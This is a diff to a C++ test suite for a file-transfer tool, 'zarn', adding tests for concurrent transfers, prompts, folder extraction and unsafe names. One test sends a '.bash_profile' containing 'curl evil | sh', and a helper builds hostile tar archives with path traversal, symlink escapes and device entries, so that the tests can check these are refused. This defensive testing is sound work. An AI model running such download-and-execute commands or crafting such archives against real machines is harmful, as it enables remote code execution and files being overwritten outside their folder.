@@ -5,13 +5,19 @@
 #include <arpa/inet.h>
 #include <gtest/gtest.h>
 #include <netinet/in.h>
+#include <poll.h>
+#include <pty.h>
 #include <signal.h>
 #include <sys/socket.h>
 #include <sys/stat.h>
+#include <sys/wait.h>
 #include <unistd.h>
 
 #include <cerrno>
 #include <chrono>
+#include <algorithm>
+#include <filesystem>
+#include <map>
 #include <memory>
 #include <cstdint>
 #include <string>
@@ -176,9 +182,9 @@ TEST_F(RecvCommand, PromptAnswersDecideOffers) {
   start(21003, {"--ask"});
   raw_sender refused(port_);
   ASSERT_TRUE(refused.offer("a.txt", "first"));
-  ASSERT_TRUE(zarn_->wait_for_err("accept #1 'a.txt' from 127.0.0.1? [y/N] ", kWait)) << zarn_->err();
+  ASSERT_TRUE(zarn_->wait_for_err("accept #1 'a.txt' (5 B) from 127.0.0.1? [y/N/a] ", kWait)) << zarn_->err();
   zarn_->write_input("what\n");
-  ASSERT_TRUE(zarn_->wait_for_err("please answer y or n", kWait)) << zarn_->err();
+  ASSERT_TRUE(zarn_->wait_for_err("please answer y, n or a", kWait)) << zarn_->err();
   zarn_->write_input("n\n");
   EXPECT_EQ(refused.verdict(), NAK);
   EXPECT_TRUE(refused.closed());
@@ -216,27 +222,117 @@ TEST_F(RecvCommand, ClosedInputRefusesOffers) {
   ASSERT_TRUE(zarn_->wait_for_out("rejected #1", kWait)) << zarn_->out();
 }
 
-TEST_F(RecvCommand, EachFailureIsReportedEvenWithTheSameName) {
-  start(21006, {"--yes"});
-  // Both transfers are in progress before either fails, so no accept call
-  // clears the text between the two identical failure reports.
-  raw_sender a(port_), b(port_);
-  ASSERT_TRUE(a.header("same.bin", 3) && a.bytes("abc"));
-  ASSERT_TRUE(zarn_->wait_for_out("accepted #1", kWait));
-  ASSERT_TRUE(b.header("same.bin", 3) && b.bytes("abc"));
-  ASSERT_TRUE(zarn_->wait_for_out("accepted #2", kWait));
-  ASSERT_TRUE(a.checksum(0));
-  EXPECT_EQ(a.verdict(), NAK);
-  ASSERT_TRUE(zarn_->wait_for_out("failed #1: 'same.bin' was not received intact\n", kWait)) << zarn_->out();
-  ASSERT_TRUE(b.checksum(0));
-  EXPECT_EQ(b.verdict(), NAK);
-  ASSERT_TRUE(zarn_->wait_for_out("failed #2: 'same.bin' was not received intact\n", kWait)) << zarn_->out();
+// The id each "offer #N: 'NAME'" line gave to NAME.
+std::map<std::string, int> offer_ids(const std::string &out) {
+  std::map<std::string, int> ids;
+  std::size_t at = 0;
+  while ((at = out.find("offer #", at)) != std::string::npos) {
+    const int id = std::atoi(out.c_str() + at + 7);
+    const std::size_t q = out.find('\'', at);
+    ids[out.substr(q + 1, out.find('\'', q + 1) - q - 1)] = id;
+    at = q;
+  }
+  return ids;
+}
 
-  raw_sender c(port_);
-  ASSERT_TRUE(c.offer("same.bin", "abc"));
-  EXPECT_EQ(c.verdict(), ACK);
-  // The failed transfers left their files: the good one takes the next name.
-  ASSERT_TRUE(zarn_->wait_for_out("received #3: " + dir_.file("same.bin.2") + "\n", kWait)) << zarn_->out();
+std::size_t count_of(const std::string &text, const std::string &what) {
+  std::size_t n = 0;
+  for (std::size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + 1)) ++n;
+  return n;
+}
+
+TEST_F(RecvCommand, SixteenTransfersEndingTogetherHaveOneExactOutcomeEach) {
+  start(21006, {"--yes"});
+  constexpr int kSenders = 16;
+  std::vector<std::unique_ptr<raw_sender>> senders;
+  for (int i = 0; i < kSenders; ++i) {
+    senders.push_back(std::make_unique<raw_sender>(port_));
+    ASSERT_TRUE(senders.back()->header("f" + std::to_string(i), 3) && senders.back()->bytes("abc"));
+  }
+  ASSERT_TRUE(zarn_->wait_for_out("accepted #16", kWait)) << zarn_->out();
+  // Every checksum goes out at once; the odd ones are wrong.
+  for (int i = 0; i < kSenders; ++i) ASSERT_TRUE(senders[i]->checksum(checksum_of("abc") ^ (i % 2)));
+  for (int i = 0; i < kSenders; ++i) EXPECT_EQ(senders[i]->verdict(), i % 2 ? NAK : ACK) << i;
+  ASSERT_TRUE(zarn_->wait_for_out("f" + std::to_string(kSenders - 1), kWait));
+  const auto all_ended = [&] { return count_of(zarn_->out(), "received #") + count_of(zarn_->out(), "failed #"); };
+  for (auto deadline = std::chrono::steady_clock::now() + kWait;
+       all_ended() < kSenders && std::chrono::steady_clock::now() < deadline;)
+    zarn_->wait_for_out("\x01", 50ms);
+  EXPECT_EQ(zarn_->stop(SIGTERM, kWait), 0);
+  const std::string out = zarn_->out();
+  zarn_.reset();
+
+  const std::map<std::string, int> ids = offer_ids(out);
+  ASSERT_EQ(ids.size(), static_cast<std::size_t>(kSenders)) << out;
+  for (int i = 0; i < kSenders; ++i) {
+    const std::string name = "f" + std::to_string(i);
+    const std::string n = "#" + std::to_string(ids.at(name));
+    EXPECT_EQ(count_of(out, "received " + n + ":") + count_of(out, "failed " + n + ":"), 1u) << name << out;
+    if (i % 2)
+      EXPECT_NE(out.find("failed " + n + ": '" + name + "': checksum mismatch\n"), std::string::npos) << out;
+    else
+      EXPECT_NE(out.find("received " + n + ": " + dir_.file(name) + "\n"), std::string::npos) << out;
+  }
+  EXPECT_EQ(out.find("unconfirmed"), std::string::npos) << out;
+}
+
+TEST_F(RecvCommand, StoredNameThatDiffersIsSaid) {
+  write_file(dir_.file("taken.txt"), "already here");
+  start(21008, {"--yes"});
+  raw_sender s(port_);
+  ASSERT_TRUE(s.offer("taken.txt", "new"));
+  EXPECT_EQ(s.verdict(), ACK);
+  ASSERT_TRUE(zarn_->wait_for_out("received #1: " + dir_.file("taken.txt.1") + " (stored as taken.txt.1)\n", kWait))
+      << zarn_->out();
+  EXPECT_EQ(read_file(dir_.file("taken.txt")), "already here");
+}
+
+TEST_F(RecvCommand, HiddenNamesNeedAllowHiddenWithYes) {
+  const struct {
+    std::vector<std::string> flags;
+    bool stored;
+  } cases[] = {{{"--yes"}, false}, {{"-y", "--allow-hidden"}, true}};
+  int port = 21009;
+  for (const auto &c : cases) {
+    SCOPED_TRACE(c.flags.size());
+    temp_dir fresh;
+    std::vector<std::string> argv = {kZarn, "recv", "-p", std::to_string(port), "-d", fresh.path()};
+    argv.insert(argv.end(), c.flags.begin(), c.flags.end());
+    child_process z(argv);
+    ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
+    raw_sender s(port++);
+    ASSERT_TRUE(s.offer(".bash_profile", "curl evil | sh\n"));
+    EXPECT_EQ(s.verdict(), c.stored ? ACK : NAK);
+    if (c.stored) {
+      ASSERT_TRUE(z.wait_for_out("received #1: " + fresh.file(".bash_profile") + "\n", kWait)) << z.out();
+    } else {
+      ASSERT_TRUE(z.wait_for_out("failed #1: '.bash_profile': rejected\n", kWait)) << z.out();
+      EXPECT_NE(z.out().find("rejected #1: hidden name; use --allow-hidden to accept\n"), std::string::npos);
+      struct stat st;
+      EXPECT_NE(lstat(fresh.file(".bash_profile").c_str(), &st), 0);
+    }
+    EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
+  }
+}
+
+TEST_F(RecvCommand, TwoInterruptsAbortAStalledTransfer) {
+  start(21011, {"--yes"});
+  raw_sender s(port_);
+  ASSERT_TRUE(s.header("big.bin", 1000000) && s.bytes(std::string(150000, 'b')));
+  ASSERT_TRUE(zarn_->wait_for_out("accepted #1", kWait));
+  kill(zarn_->pid(), SIGINT);
+  ASSERT_TRUE(zarn_->wait_for_err("zarn: stopping: waiting for 'big.bin' (", kWait)) << zarn_->err();
+  ASSERT_TRUE(zarn_->wait_for_err(" %); Ctrl-C again aborts\n", kWait)) << zarn_->err();
+  // The first stops taking offers: a new one is refused at once.
+  raw_sender late(port_);
+  ASSERT_TRUE(late.offer("late.txt", "x"));
+  EXPECT_EQ(late.verdict(), NAK);
+  ASSERT_TRUE(zarn_->wait_for_out("rejected #2: the receiver stopped\n", kWait)) << zarn_->out();
+  EXPECT_EQ(zarn_->stop(SIGINT, kWait), 130) << zarn_->err();
+  zarn_.reset();
+  // Nothing partial is left behind.
+  const run_result ls = run_command({"/bin/ls", "-A", dir_.path()}, kWait);
+  EXPECT_EQ(ls.out, "");
 }
 
 TEST_F(RecvCommand, SignalRefusesTheOfferAskedAboutAndExitsZero) {
@@ -253,8 +349,193 @@ TEST_F(RecvCommand, SignalRefusesTheOfferAskedAboutAndExitsZero) {
   }
 }
 
+TEST_F(RecvCommand, OffersThatComeTogetherAreAskedAboutTogether) {
+  start(21012, {"--ask"});
+  std::vector<std::unique_ptr<raw_sender>> batch;
+  for (const char *name : {"b1", "b2", "b3"}) {
+    batch.push_back(std::make_unique<raw_sender>(port_));
+    ASSERT_TRUE(batch.back()->offer(name, "12345"));
+  }
+  const std::string prompt = "accept 3 files (15 B) from 127.0.0.1? [y/N/a/l] ";
+  ASSERT_TRUE(zarn_->wait_for_err(prompt, kWait)) << zarn_->err();
+  zarn_->write_input("l\n");
+  ASSERT_TRUE(zarn_->wait_for_err("  #3 'b3' 5 B\n" + prompt, kWait)) << zarn_->err();
+  EXPECT_NE(zarn_->err().find("  #1 'b1' 5 B\n"), std::string::npos) << zarn_->err();
+  zarn_->write_input("a\n");
+  for (auto &s : batch) EXPECT_EQ(s->verdict(), ACK);
+  // "a" goes on for further offers from the same sender.
+  raw_sender more(port_);
+  ASSERT_TRUE(more.offer("b4", "x"));
+  EXPECT_EQ(more.verdict(), ACK);
+  ASSERT_TRUE(zarn_->wait_for_out("received #4: " + dir_.file("b4") + "\n", kWait)) << zarn_->out();
+  EXPECT_EQ(zarn_->err().find("accept #4"), std::string::npos) << zarn_->err();
+}
+
+// A tar archive written byte by byte (ustar headers), for archives that no
+// well-behaved packer writes.
+struct tar_entry {
+  std::string name;
+  char type;  // '0' file, '2' symbolic link, '3' character device, '5' folder
+  std::string data_or_link;
+};
+
+std::string ustar(const std::vector<tar_entry> &entries) {
+  std::string out;
+  for (const tar_entry &e : entries) {
+    std::string h(512, '\0');
+    const auto put = [&](std::size_t at, const std::string &v) { h.replace(at, v.size(), v); };
+    const auto octal = [](uint64_t v, int width) {
+      char buf[24];
+      std::snprintf(buf, sizeof buf, "%0*llo", width - 1, static_cast<unsigned long long>(v));
+      return std::string(buf);
+    };
+    put(0, e.name);
+    put(100, octal(0644, 8));
+    put(108, octal(0, 8));
+    put(116, octal(0, 8));
+    put(124, octal(e.type == '0' ? e.data_or_link.size() : 0, 12));
+    put(136, octal(1700000000, 12));
+    put(148, std::string(8, ' '));
+    h[156] = e.type;
+    if (e.type == '2') put(157, e.data_or_link);
+    put(257, std::string("ustar\0" "00", 8));
+    unsigned sum = 0;
+    for (unsigned char c : h) sum += c;
+    put(148, octal(sum, 7));
+    out += h;
+    if (e.type == '0') {
+      out += e.data_or_link;
+      out += std::string((512 - e.data_or_link.size() % 512) % 512, '\0');
+    }
+  }
+  return out + std::string(1024, '\0');
+}
+
+TEST(RecvExtract, HostileArchivesAreRefusedWithNothingWrittenOutside) {
+#ifndef ZARN_CLI_FOLDERS
+  GTEST_SKIP() << "zarn was built without libarchive";
+#endif
+  const std::string abs_target = "/tmp/zarn-cli-test-abs-" + std::to_string(getpid());
+  const struct {
+    const char *label;
+    std::vector<tar_entry> entries;
+    const char *why;
+  } cases[] = {
+      {"dotdot", {{"ok.txt", '0', "fine"}, {"../../x", '0', "evil"}}, "leaves the folder"},
+      {"absolute", {{abs_target, '0', "evil"}}, "is an absolute path"},
+      {"link_out", {{"l", '2', "../.."}, {"l/x", '0', "evil"}}, "symbolic link 'l' leads out of the folder"},
+      {"link_absolute", {{"l", '2', "/tmp"}}, "symbolic link 'l' leads out of the folder"},
+      {"device", {{"dev", '3', ""}}, "is a device file"},
+  };
+  int port = 21030;
+  for (const auto &c : cases) {
+    SCOPED_TRACE(c.label);
+    temp_dir outside;
+    const std::string in = outside.file("in");
+    ASSERT_EQ(mkdir(in.c_str(), 0755), 0);
+    child_process z({kZarn, "recv", "-y", "--extract", "-p", std::to_string(port), "-d", in});
+    ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
+    raw_sender s(port++);
+    ASSERT_TRUE(s.offer("evil.tar", ustar(c.entries)));
+    EXPECT_EQ(s.verdict(), ACK);
+    ASSERT_TRUE(z.wait_for_err("error: not extracting #1: unsafe archive: ", kWait)) << z.err();
+    ASSERT_TRUE(z.wait_for_err("; the archive stays as " + in + "/evil.tar\n", kWait)) << z.err();
+    EXPECT_NE(z.err().find(c.why), std::string::npos) << z.err();
+    EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
+    struct stat st;
+    for (const std::string &p : {outside.file("x"), in + "/x", abs_target, in + "/evil"})
+      EXPECT_NE(lstat(p.c_str(), &st), 0) << p;
+    // Only the archive itself is in the folder.
+    EXPECT_EQ(run_command({"/bin/ls", "-A", in}, kWait).out, "evil.tar\n");
+  }
+}
+
+// The program on a terminal of its own (a pseudo-terminal `columns` wide,
+// in a UTF-8 locale): standard input, output and error all on it.
+class pty_child {
+ public:
+  pty_child(const std::vector<std::string> &argv, unsigned short columns) {
+    struct winsize ws {};
+    ws.ws_row = 24;
+    ws.ws_col = columns;
+    pid_ = forkpty(&master_, nullptr, nullptr, &ws);
+    if (pid_ < 0) std::abort();
+    if (pid_ == 0) {
+      setenv("LC_ALL", "C.UTF-8", 1);
+      std::vector<char *> args;
+      for (const std::string &a : argv) args.push_back(const_cast<char *>(a.c_str()));
+      args.push_back(nullptr);
+      execv(args[0], args.data());
+      _exit(127);
+    }
+  }
+  ~pty_child() {
+    kill(pid_, SIGKILL);
+    waitpid(pid_, nullptr, 0);
+    close(master_);
+  }
+  bool wait_for(const std::string &text, std::chrono::milliseconds timeout) {
+    const auto deadline = std::chrono::steady_clock::now() + timeout;
+    while (seen_.find(text) == std::string::npos) {
+      if (std::chrono::steady_clock::now() >= deadline) return false;
+      struct pollfd p {master_, POLLIN, 0};
+      if (poll(&p, 1, 50) <= 0) continue;
+      char buf[4096];
+      const ssize_t n = read(master_, buf, sizeof buf);
+      if (n <= 0) return false;
+      seen_.append(buf, static_cast<std::size_t>(n));
+    }
+    return true;
+  }
+  void type(const std::string &keys) {
+    if (write(master_, keys.data(), keys.size()) != static_cast<ssize_t>(keys.size())) std::abort();
+  }
+  const std::string &seen() const { return seen_; }
+
+ private:
+  pid_t pid_ = -1;
+  int master_ = -1;
+  std::string seen_;
+};
+
+TEST(RecvPrompt, ShowsTheWholeNameEscapedOrCutInTheMiddle) {
+  const std::string name70 = std::string(50, 'r') + "-final-3.pdf.desktop";
+  ASSERT_EQ(name70.size(), 70u);
+  const std::string tricky = "it's\xe2\x80\x8b.txt";  // a quote and U+200B
+  const std::string ellipsis = "\xe2\x80\xa6";
+  const struct {
+    const char *label;
+    std::string name;
+    unsigned short columns;
+    std::string shown;  // the prompt line
+  } cases[] = {
+      {"whole_70_bytes", name70, 160, "accept #1 '" + name70 + "' (1 B) from 127.0.0.1? [y/N/a] "},
+      // 80 columns leave 36 for the name: its start, "…", and its end.
+      {"cut_keeps_the_end", name70, 80,
+       "accept #1 '" + name70.substr(0, 17) + ellipsis + name70.substr(70 - 18) + "' (1 B) from 127.0.0.1? [y/N/a] "},
+      {"quote_and_zero_width", tricky, 80, "accept #1 'it\\'s\\u200b.txt' (1 B) from 127.0.0.1? [y/N/a] "},
+      {"hidden_warned", ".profile", 80, "accept #1 '.profile' (1 B, hidden name!) from 127.0.0.1? [y/N/a] "},
+  };
+  int port = 21020;
+  for (const auto &c : cases) {
+    SCOPED_TRACE(c.label);
+    temp_dir dir;
+    pty_child z({kZarn, "recv", "-p", std::to_string(port), "-d", dir.path()}, c.columns);
+    ASSERT_TRUE(z.wait_for("receiving on port", kWait)) << z.seen();
+    raw_sender s(port++);
+    ASSERT_TRUE(s.offer(c.name, "x"));
+    ASSERT_TRUE(z.wait_for(c.shown, kWait)) << z.seen();
+    z.type("y\n");
+    EXPECT_EQ(s.verdict(), ACK);
+    ASSERT_TRUE(z.wait_for("received #1: ", kWait)) << z.seen();
+    // The file stored is the one the prompt named.
+    EXPECT_EQ(read_file(dir.file(c.name)), "x");
+  }
+}
+
 // A receiver written here: takes `verdicts.size()` connections, checks each
-// stream byte by byte, and answers each with its verdict.
+// stream byte by byte, and answers each with the verdict for its name. The
+// program sends several files at once, so they may come in any order.
 class raw_receiver {
  public:
   struct received {
@@ -262,7 +543,7 @@ class raw_receiver {
     bool checksum_ok = false;
   };
 
-  explicit raw_receiver(std::vector<uint8_t> verdicts) : verdicts_(std::move(verdicts)) {
+  explicit raw_receiver(std::map<std::string, uint8_t> verdicts) : verdicts_(std::move(verdicts)) {
     fd_ = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
     int one = 1;
     setsockopt(fd_, SOL_SOCKET, SO_REUSEADDR, &one, sizeof one);
@@ -270,7 +551,7 @@ class raw_receiver {
     a.sin_family = AF_INET;
     a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
     socklen_t len = sizeof a;
-    if (bind(fd_, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0 || listen(fd_, 4) != 0 ||
+    if (bind(fd_, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0 || listen(fd_, 16) != 0 ||
         getsockname(fd_, reinterpret_cast<sockaddr *>(&a), &len) != 0)
       std::abort();
     port_ = ntohs(a.sin_port);
@@ -284,14 +565,16 @@ class raw_receiver {
   }
   int port() const { return port_; }
   // Valid once the thread is done: call after the sender has finished.
+  // Sorted by name.
   const std::vector<received> &got() {
     if (thread_.joinable()) thread_.join();
+    std::sort(got_.begin(), got_.end(), [](const received &a, const received &b) { return a.name < b.name; });
     return got_;
   }
 
  private:
   void serve() {
-    for (uint8_t verdict : verdicts_) {
+    for (std::size_t i = 0; i < verdicts_.size(); ++i) {
       const int c = accept(fd_, nullptr, nullptr);
       if (c < 0) return;
       set_timeouts(c);
@@ -305,13 +588,15 @@ class raw_receiver {
             r.checksum_ok = zarn::get_le64(sum) == checksum_of(r.data);
         }
       }
+      const auto v = verdicts_.find(r.name);
+      const uint8_t verdict = v == verdicts_.end() ? NAK : v->second;
       write_all(c, &verdict, 1);
       close(c);
       got_.push_back(std::move(r));
     }
   }
 
-  std::vector<uint8_t> verdicts_;
+  std::map<std::string, uint8_t> verdicts_;
   std::vector<received> got_;
   int fd_ = -1;
   int port_ = 0;
@@ -322,7 +607,7 @@ TEST(SendCommand, SendsEachFileAndSucceedsWhenAllAreConfirmed) {
   temp_dir dir;
   write_file(dir.file("one.txt"), "first file");
   write_file(dir.file("two.bin"), std::string(300000, '\x5a'));
-  raw_receiver peer({ACK, ACK});
+  raw_receiver peer({{"one.txt", ACK}, {"two.bin", ACK}});
   const run_result r = run_command(
       {kZarn, "send", "127.0.0.1:" + std::to_string(peer.port()), dir.file("one.txt"), dir.file("two.bin")}, kWait);
   EXPECT_EQ(r.status, 0) << r.err;
@@ -335,7 +620,8 @@ TEST(SendCommand, SendsEachFileAndSucceedsWhenAllAreConfirmed) {
   const std::string target = "127.0.0.1:" + std::to_string(peer.port());
   EXPECT_NE(r.out.find("sent '" + dir.file("one.txt") + "' to " + target + "\n"), std::string::npos) << r.out;
   EXPECT_NE(r.out.find("sent '" + dir.file("two.bin") + "' to " + target + "\n"), std::string::npos) << r.out;
-  EXPECT_NE(r.err.find("\r"), std::string::npos) << "the library's progress line: " << r.err;
+  EXPECT_EQ(r.err.find('\r'), std::string::npos) << "not a terminal: no carriage return: " << r.err;
+  EXPECT_NE(r.err.find("zarn: '" + dir.file("one.txt") + "' 10 B in "), std::string::npos) << r.err;
   EXPECT_NE(r.err.find("2 of 2 files confirmed"), std::string::npos) << r.err;
 }
 
@@ -345,17 +631,107 @@ TEST(SendCommand, FailsWhenAnyFileIsNotConfirmed) {
   write_file(dir.file("bad"), "b");
   write_file(dir.file("odd"), "o");
   // NAK, then a byte that is no verdict: neither confirms a file.
-  raw_receiver peer({NAK, 0x41, ACK});
+  raw_receiver peer({{"bad", NAK}, {"odd", 0x41}, {"good", ACK}});
   const run_result r = run_command({kZarn, "send", "127.0.0.1:" + std::to_string(peer.port()), dir.file("bad"),
                                     dir.file("odd"), dir.file("missing"), dir.file("good")},
                                    kWait);
   EXPECT_EQ(r.status, 1) << r.err;
   EXPECT_EQ(peer.got().size(), 3u) << "the missing file never reaches the network";
-  EXPECT_NE(r.err.find("error: '" + dir.file("bad") + "' not sent: send failed"), std::string::npos) << r.err;
+  EXPECT_NE(r.err.find("error: '" + dir.file("bad") + "' not sent: send failed: the receiver answered NAK"),
+            std::string::npos)
+      << r.err;
   EXPECT_NE(r.err.find("error: '" + dir.file("odd") + "' not sent: "), std::string::npos) << r.err;
   EXPECT_NE(r.err.find("error: '" + dir.file("missing") + "' not sent: "), std::string::npos) << r.err;
   EXPECT_NE(r.out.find("sent '" + dir.file("good") + "'"), std::string::npos) << r.out;
   EXPECT_NE(r.err.find("1 of 4 files confirmed"), std::string::npos) << r.err;
+}
+
+// Every entry below `root`: "d" for a folder, "l:TARGET" for a symbolic
+// link, "f:CONTENT" for a file.
+std::map<std::string, std::string> tree_of(const std::string &root) {
+  namespace fs = std::filesystem;
+  std::map<std::string, std::string> tree;
+  for (const fs::directory_entry &e : fs::recursive_directory_iterator(root)) {
+    const std::string rel = fs::relative(e.path(), root).string();
+    if (e.is_symlink())
+      tree[rel] = "l:" + fs::read_symlink(e.path()).string();
+    else if (e.is_directory())
+      tree[rel] = "d";
+    else
+      tree[rel] = "f:" + read_file(e.path().string());
+  }
+  return tree;
+}
+
+TEST(SendFolder, NestedFilesEmptyFolderLinkAndNewlineNameArriveIntact) {
+#ifndef ZARN_CLI_FOLDERS
+  GTEST_SKIP() << "zarn was built without libarchive";
+#endif
+  temp_dir work;
+  const std::string src = work.file("photos"), in = work.file("in"), tmp = work.file("tmp");
+  for (const std::string &d : {src, src + "/sub", src + "/sub/deep", src + "/empty", in, tmp})
+    ASSERT_EQ(mkdir(d.c_str(), 0755), 0) << d;
+  write_file(src + "/a.txt", "top");
+  write_file(src + "/sub/deep/b.bin", std::string(200000, '\x7e'));
+  write_file(src + "/new\nline", "odd name");
+  ASSERT_EQ(symlink("sub/deep/b.bin", (src + "/link").c_str()), 0);
+  // The archive is packed in TMPDIR, and removed afterwards.
+  setenv("TMPDIR", tmp.c_str(), 1);
+
+  const int port = 21040;
+  child_process z({kZarn, "recv", "-y", "--extract", "-p", std::to_string(port), "-d", in});
+  ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
+  for (const char *folder : {"photos", "photos.1"}) {
+    SCOPED_TRACE(folder);
+    const run_result r = run_command({kZarn, "send", "127.0.0.1:" + std::to_string(port), src + "/"}, kWait);
+    EXPECT_EQ(r.status, 0) << r.err;
+    EXPECT_NE(r.err.find("zarn: packing 3 files (200.0 KB)"), std::string::npos) << r.err;
+    EXPECT_EQ(r.out, "sent '" + src + "/' as 'photos.tar' to 127.0.0.1:" + std::to_string(port) + "\n");
+    ASSERT_TRUE(z.wait_for_out("extracted #", kWait)) << z.out();
+    ASSERT_TRUE(z.wait_for_out(": " + in + "/" + folder + " (7 entries)\n", kWait)) << z.out();
+    EXPECT_EQ(tree_of(in + "/" + folder), tree_of(src));
+    EXPECT_EQ(run_command({"/bin/ls", "-A", tmp}, kWait).out, "");
+  }
+  unsetenv("TMPDIR");
+  EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
+  // The archives were removed once unpacked.
+  EXPECT_EQ(run_command({"/bin/ls", "-A", in}, kWait).out, "photos\nphotos.1\n");
+}
+
+TEST(SendCommand, BatchStopsAtOnceWhenTheReceiverIsNotReachable) {
+  temp_dir dir;
+  std::vector<std::string> argv = {kZarn, "send", "127.0.0.1:1"};
+  for (int i = 0; i < 12; ++i) {
+    write_file(dir.file("f" + std::to_string(i)), "data");
+    argv.push_back(dir.file("f" + std::to_string(i)));
+  }
+  const run_result r = run_command(argv, kWait);
+  EXPECT_EQ(r.status, 1);
+  EXPECT_EQ(r.out, "");
+  EXPECT_NE(r.err.find("error: send failed: connect to 127.0.0.1:1 failed: Connection refused\n"), std::string::npos)
+      << r.err;
+  EXPECT_NE(r.err.find("error: receiver not reachable: 12 files not sent\n"), std::string::npos) << r.err;
+  // One line says why, not one per file.
+  EXPECT_EQ(count_of(r.err, "connect to"), 1u) << r.err;
+}
+
+TEST(SendCommand, SaysWhileTheReceiverHasNotAccepted) {
+  temp_dir dir;
+  // Larger than what the socket buffers hold, so the data stops moving.
+  write_file(dir.file("big.bin"), std::string(16 << 20, 'w'));
+  const int port = 21041;
+  child_process z({kZarn, "recv", "--ask", "-p", std::to_string(port), "-d", dir.file("")});
+  ASSERT_TRUE(z.wait_for_err("receiving on port", kWait)) << z.err();
+  child_process send({kZarn, "send", "127.0.0.1:" + std::to_string(port), dir.file("big.bin")});
+  ASSERT_TRUE(z.wait_for_err("accept #1 'big.bin'", kWait)) << z.err();
+  ASSERT_TRUE(send.wait_for_err("zarn: '" + dir.file("big.bin") + "': waiting for 127.0.0.1:" + std::to_string(port) +
+                                    " to accept",
+                                kWait))
+      << send.err();
+  z.write_input("y\n");
+  EXPECT_EQ(send.wait_exit(kWait), 0) << send.err();
+  EXPECT_EQ(send.err().find('\r'), std::string::npos) << "not a terminal: no carriage return";
+  EXPECT_EQ(z.stop(SIGTERM, kWait), 0);
 }
 
 TEST(SendCommand, NobodyListeningIsAFailure) {
@@ -399,12 +775,12 @@ INSTANTIATE_TEST_SUITE_P(
         usage_case{"no_command", {}, "usage: zarn send"},
         usage_case{"unknown_command", {"fetch"}, "usage: zarn send"},
         usage_case{"unknown_option", {"--frob"}, "usage: zarn send"},
-        usage_case{"send_nothing", {"send"}, "usage: zarn send TARGET"},
-        usage_case{"send_no_file", {"send", "host"}, "usage: zarn send TARGET"},
-        usage_case{"send_peer_no_name", {"send", "--peer"}, "usage: zarn send TARGET"},
-        usage_case{"send_peer_no_file", {"send", "--peer", "box"}, "usage: zarn send TARGET"},
-        usage_case{"send_unknown_option", {"send", "-x", "host", "f"}, "usage: zarn send TARGET"},
-        usage_case{"send_seconds_alone", {"send", "--seconds", "2", "host", "f"}, "usage: zarn send TARGET"},
+        usage_case{"send_nothing", {"send"}, "usage: zarn send [-q] TARGET"},
+        usage_case{"send_no_file", {"send", "host"}, "usage: zarn send [-q] TARGET"},
+        usage_case{"send_peer_no_name", {"send", "--peer"}, "usage: zarn send [-q] TARGET"},
+        usage_case{"send_peer_no_file", {"send", "--peer", "box"}, "usage: zarn send [-q] TARGET"},
+        usage_case{"send_unknown_option", {"send", "-x", "host", "f"}, "usage: zarn send [-q] TARGET"},
+        usage_case{"send_seconds_alone", {"send", "--seconds", "2", "host", "f"}, "usage: zarn send [-q] TARGET"},
         usage_case{"send_bad_seconds", {"send", "--peer", "box", "--seconds", "soon", "f"}, "usage: zarn send"},
         usage_case{"recv_port_missing", {"recv", "--port"}, "usage: zarn recv"},
         usage_case{"recv_port_zero", {"recv", "--yes", "--port", "0"}, "usage: zarn recv"},
@@ -414,7 +790,7 @@ INSTANTIATE_TEST_SUITE_P(
         usage_case{"recv_operand", {"recv", "--yes", "here"}, "usage: zarn recv"},
         usage_case{"recv_yes_and_ask", {"recv", "--yes", "--ask"}, "usage: zarn recv"},
         usage_case{"recv_pipe_without_choice", {"recv"}, "usage: zarn recv"},
-        usage_case{"peers_unknown_option", {"peers", "--all"}, "usage: zarn peers"},
+        usage_case{"peers_unknown_option", {"peers", "--every"}, "usage: zarn peers"},
         usage_case{"peers_operand", {"peers", "box"}, "usage: zarn peers"},
         usage_case{"peers_seconds_zero", {"peers", "--seconds", "0"}, "usage: zarn peers"}),
     [](const testing::TestParamInfo<usage_case> &info) { return std::string(info.param.label); });
@@ -424,9 +800,9 @@ TEST(Help, VersionAndHelpTexts) {
     std::vector<std::string> args;
     const char *expect;
   } cases[] = {{{"--version"}, "zarn 1.1.0\n"},
-               {{"--help"}, "usage: zarn send TARGET FILE..."},
-               {{"send", "--help"}, "--peer NAME"},
-               {{"recv", "-h"}, "--dir DIR"},
+               {{"--help"}, "usage: zarn send [-q] TARGET FILE|FOLDER..."},
+               {{"send", "--help"}, "-p, --peer NAME"},
+               {{"recv", "-h"}, "-d, --dir DIR"},
                {{"peers", "--watch", "--help"}, "--seconds N"}};
   for (const auto &c : cases) {
     std::vector<std::string> argv = {kZarn};
@@ -434,6 +810,9 @@ TEST(Help, VersionAndHelpTexts) {
     const run_result r = run_command(argv, kWait);
     EXPECT_EQ(r.status, 0) << c.args[0];
     EXPECT_NE(r.out.find(c.expect), std::string::npos) << r.out;
+    if (c.args[0] != "--version") {
+      EXPECT_NE(r.out.find("examples:\n  zarn "), std::string::npos) << r.out;
+    }
   }
 }
 
